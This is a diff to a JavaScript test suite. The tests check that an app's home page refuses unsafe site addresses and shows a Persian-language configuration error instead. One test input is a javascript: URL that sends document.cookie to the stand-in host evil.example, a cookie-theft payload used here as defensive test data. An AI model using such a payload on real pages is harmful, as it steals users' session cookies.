@@ -93,9 +93,12 @@ describe('MyHomePage with a site address it must not load', () => {
   it.each(["javascript:fetch('https://evil.example/?c='+document.cookie)", 'http://site.test/', 'file:///sdcard/x.html', ''])(
     '%j: the configuration error screen, no web view',
     async (url) => {
-      await showHome({ ...DOC, url });
+      const platform = await showHome({ ...DOC, url });
       expect(screen.getByTestId('config-error')).toBeTruthy();
       expect(screen.queryByTestId('home-webview')).toBeNull();
+      // The user reads why in Persian; the log keeps the reason in its own words.
+      expect(screen.getByTestId('config-error-reason')).toHaveTextContent('نشانی سایت در تنظیمات برنامه درست نیست.');
+      expect(platform.logs.some((l) => l.startsWith('configuration error: '))).toBe(true);
     },
   );
 });
